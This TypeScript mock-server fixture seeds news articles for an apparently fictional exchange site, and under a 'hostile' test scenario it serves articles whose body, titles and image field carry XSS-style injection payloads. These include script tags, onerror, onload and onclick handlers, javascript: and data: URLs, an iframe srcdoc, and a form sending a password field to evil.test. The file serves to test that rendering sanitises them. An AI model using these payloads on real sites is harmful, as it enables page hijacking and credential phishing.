/**
 * Announcements (column 100), industry news (column 200) and the news banner, dated relative to
 * the reset. The hostile articles are served only in the `hostile` scenario.
 */
import type { NewsRecord } from '../api-types';
import { ago, stamp } from '../clock';
import { config } from '../config';
import { webPicture } from '../pictures';
import { scenarioOn } from './scenario';

let news: Article[] = [];

export function reset(): void {
  news = buildNews();
}

/** A seeded article: every field of the record present. */
export type Article = Required<Pick<NewsRecord, 'column_name' | 'a_abstract' | 'a_time' | 'a_author' | 'a_img_file' | 'a_content'>> & {
  id: number;
  column_id: number;
  a_title: string;
  a_count: number;
};

export interface BannerRecord {
  id: number;
  title: string;
  img: string;
  url: string;
}

/** The time of an article published `n` days before the reset (the newest is `day(0)`), in whole minutes. */
function day(n: number): string {
  const at = ago({ days: n, hours: 2 + (n % 8), minutes: (n * 7) % 60 });
  return stamp(at - (at % 60_000));
}

const ANNOUNCEMENT_TITLES = [
  'Kelvara网关于上线KX交易对的公告',
  '关于系统升级维护的公告',
  'Kelvara网C2C交易规则调整公告',
  '关于调整提现手续费的公告',
  '杠杆交易风险提示',
];

const NEWS_TITLES = ['比特币价格再创新高', '以太坊网络升级完成', '数字资产行业周报', '区块链技术应用观察'];

/** An article body that tries every trick: none of it may run or escape the page. */
export const HOSTILE_HTML =
  '<p>正文开始</p><script>window.__pwned="script"</script>' +
  '<img src="x" onerror="window.__pwned=\'img\'">' +
  '<a href="javascript:window.__pwned=\'js\'">坏链接一</a>' +
  '<a href="data:text/html,<script>parent.__pwned=1</script>">坏链接二</a>' +
  '<iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>' +
  '<svg onload="window.__pwned=\'svg\'"><script>window.__pwned="svg-script"</script></svg>' +
  '<form action="https://evil.test/"><input name="pwd"><button>提交</button></form>' +
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:red">遮罩</div>' +
  '<p onclick="window.__pwned=\'click\'">可点的段落</p>' +
  '<a href="https://www.kelvara.test/safe">安全链接</a><p>正文结束</p>';

/** Ids of the articles with hostile HTML (the `hostile` scenario): an announcement served first (listed last) and an industry article. */
export const HOSTILE_NOTICE_ID = 1000;
export const HOSTILE_NEWS_ID = 2000;

function hostileNotice(): Article {
  return {
    id: HOSTILE_NOTICE_ID,
    column_id: 100,
    column_name: '平台公告',
    a_title: '<b>系统</b>通知<img src=x onerror="window.__pwned=\'title\'">',
    a_abstract: '一篇带有不安全标记的公告。',
    a_time: day(12),
    a_author: 'Kelvara网',
    a_count: 12,
    a_img_file: '',
    a_content: HOSTILE_HTML,
  };
}

function hostileNews(): Article {
  return {
    id: HOSTILE_NEWS_ID,
    column_id: 200,
    column_name: '行业资讯',
    a_title: '行业观察<script>window.__pwned="title"</script>',
    a_abstract: '一篇带有不安全标记的资讯。',
    a_time: day(14),
    a_author: '资讯中心',
    a_count: 5,
    a_img_file: 'javascript:window.__pwned=1',
    a_content: HOSTILE_HTML,
  };
}

function buildNews(): Article[] {
  const out: Article[] = [];
  ANNOUNCEMENT_TITLES.forEach((title, i) => {
    out.push({
      id: 1001 + i,
      column_id: 100,
      column_name: '平台公告',
      a_title: title,
      a_abstract: `${title}：详情请见正文。`,
      a_time: day(i),
      a_author: 'Kelvara网',
      a_count: 1200 - i * 97,
      a_img_file: '',
      a_content: `<h3>${title}</h3><p>尊敬的用户：</p><p>${title}，感谢您的支持。</p><p><a href="${config().webOrigin}/notice/${1001 + i}">查看原文</a></p>`,
    });
  });
  NEWS_TITLES.forEach((title, i) => {
    out.push({
      id: 2001 + i,
      column_id: 200,
      column_name: '行业资讯',
      a_title: title,
      a_abstract: `${title}，市场持续关注。`,
      a_time: day(1 + i),
      a_author: '资讯中心',
      a_count: 860 - i * 45,
      a_img_file: webPicture(`news-${i + 1}.svg`),
      a_content: `<h3>${title}</h3><p>${title}。</p><ul><li>要点一</li><li>要点二</li></ul>`,
    });
  });
  return out;
}

/** The articles served, column 100 then 200 (with the hostile ones first in the `hostile` scenario). */
export function allNews(): readonly Article[] {
  if (!scenarioOn('hostile')) return news;
  const [notices, rest] = [news.filter((n) => n.column_id === 100), news.filter((n) => n.column_id !== 100)];
  return [hostileNotice(), ...notices, hostileNews(), ...rest];
}

/** The articles of a column, in their order. */
export function columnNews(column: number): Article[] {
  return allNews().filter((n) => n.column_id === column);
}

export function article(id: string): Article | undefined {
  return allNews().find((x) => String(x.id) === id);
}

/** The banner of the web site: seven pictures linking into the site. */
export function banners(): BannerRecord[] {
  return Array.from({ length: 7 }, (_, i) => ({
    id: 3001 + i,
    title: `Banner ${i + 1}`,
    img: webPicture(`banner-${i + 1}.svg`),
    url: `${config().webOrigin}/#/banner/${3001 + i}`,
  }));
}

